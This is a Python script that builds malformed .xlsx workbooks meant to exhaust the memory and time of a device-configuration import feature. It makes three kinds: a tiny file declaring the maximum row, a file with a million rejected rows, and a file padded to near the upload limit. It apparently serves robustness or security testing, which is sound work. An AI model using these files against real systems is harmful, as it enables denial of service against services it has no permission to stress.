#!/usr/bin/python3
"""Writes workbooks that cost a naive reader far more than their size.

  far   (9 KB): every configuration sheet holds a header and one row numbered 1,048,576.
  rows  (a few MB): the device sheet holds 1,048,575 filled rows, each rejected.
  big   (about 250 MB, near the upload limit): "rows" plus a stored member of random bytes,
        so that the upload itself is as large as one may be.

usage: make_hostile_workbook.py far|rows|big out.xlsx [megabytes of padding for big, 240]
"""
import os
import sys
import zipfile

SHEETS = ["Modbus协议实例", "IEC04协议实例", "Snmp协议实例", "PowerBus协议实例", "设备模型", "设备", "监测点", "阈值"]
NS = "http://schemas.openxmlformats.org/spreadsheetml/2006/main"
REL = "http://schemas.openxmlformats.org/officeDocument/2006/relationships"


def sheet(rows):
    yield f'<?xml version="1.0" encoding="UTF-8"?><worksheet xmlns="{NS}"><sheetData>'
    yield from rows
    yield "</sheetData></worksheet>"


def header():
    return '<row r="1"><c r="A1" t="inlineStr"><is><t>header</t></is></c></row>'


def far(_):
    return sheet([header(), '<row r="1048576"><c r="A1048576" t="inlineStr"><is><t>x</t></is></c></row>'])


def rows(name):
    if name != "设备":
        return sheet([header()])
    return sheet([header()] + [f'<row r="{r}"><c r="A{r}"><v>{r}</v></c></row>' for r in range(2, 1048577)])


def main():
    kind, out = sys.argv[1], sys.argv[2]
    make = {"far": far, "rows": rows, "big": rows}[kind]
    with zipfile.ZipFile(out, "w", zipfile.ZIP_DEFLATED) as z:
        z.writestr("[Content_Types].xml", '<?xml version="1.0"?><Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types">'
                   '<Default Extension="xml" ContentType="application/xml"/></Types>')
        z.writestr("_rels/.rels", f'<?xml version="1.0"?><Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">'
                   f'<Relationship Id="r1" Type="{REL}/officeDocument" Target="xl/workbook.xml"/></Relationships>')
        sheets = "".join(f'<sheet name="{n}" sheetId="{i + 1}" r:id="s{i + 1}"/>' for i, n in enumerate(SHEETS))
        z.writestr("xl/workbook.xml", f'<?xml version="1.0" encoding="UTF-8"?><workbook xmlns="{NS}" xmlns:r="{REL}">'
                   f"<sheets>{sheets}</sheets></workbook>")
        rels = "".join(f'<Relationship Id="s{i + 1}" Type="{REL}/worksheet" Target="worksheets/sheet{i + 1}.xml"/>'
                       for i in range(len(SHEETS)))
        z.writestr("xl/_rels/workbook.xml.rels", '<?xml version="1.0"?><Relationships '
                   f'xmlns="http://schemas.openxmlformats.org/package/2006/relationships">{rels}</Relationships>')
        for i, n in enumerate(SHEETS):
            z.writestr(f"xl/worksheets/sheet{i + 1}.xml", "".join(make(n)))
        if kind == "big":
            with z.open(zipfile.ZipInfo("xl/media/pad.bin"), "w", force_zip64=True) as pad:
                for _ in range(int(sys.argv[3]) if len(sys.argv) > 3 else 240):
                    pad.write(os.urandom(1 << 20))


if __name__ == "__main__":
    main()
